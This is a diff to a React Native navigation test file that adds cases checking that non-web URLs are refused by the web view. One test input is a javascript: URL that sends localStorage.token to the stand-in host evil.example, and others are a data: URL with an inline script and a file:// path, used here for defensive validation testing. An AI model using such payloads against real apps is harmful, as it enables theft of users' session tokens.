@@ -1,6 +1,7 @@
 import { act, render, screen } from '@testing-library/react-native';
 import { Text } from 'react-native';
 
+import { captureLog } from '@/common/testing/logLines';
 import { Controller } from '@/state/Controller';
 import { Container } from '@/state/container';
 import { useController } from '@/state/useController';
@@ -186,6 +187,21 @@ describe('Navigate over the stack', () => {
       await go(() => Navigate.push('https://h5.example/p', { params: { isFull: true } }));
       expect(Navigate.canPop()).toBe(false);
       expect(screen.queryByText(/^web /)).toBeNull();
+    });
+
+    it.each([
+      ['javascript:fetch("//evil.example/?"+localStorage.token)//http', 'javascript:'],
+      ['data:text/html,<script>alert(1)</script>', 'data:'],
+      ['file:///sdcard/a.html', 'file:'],
+      ['h5.example/p?next=https://h5.example/', '(no scheme)'],
+    ])('opens no web page for %s, which is not a web address', async (url, scheme) => {
+      await mount();
+      const log = captureLog();
+      await go(() => Navigate.pushWebView(url));
+      log.restore();
+      expect(Navigate.canPop()).toBe(false);
+      expect(screen.queryByText(/^web /)).toBeNull();
+      expect(log.lines).toContain(`web page refused, not a web address ------------------- ${scheme}`);
     });
 
     it('stacks a web page on a web page', async () => {
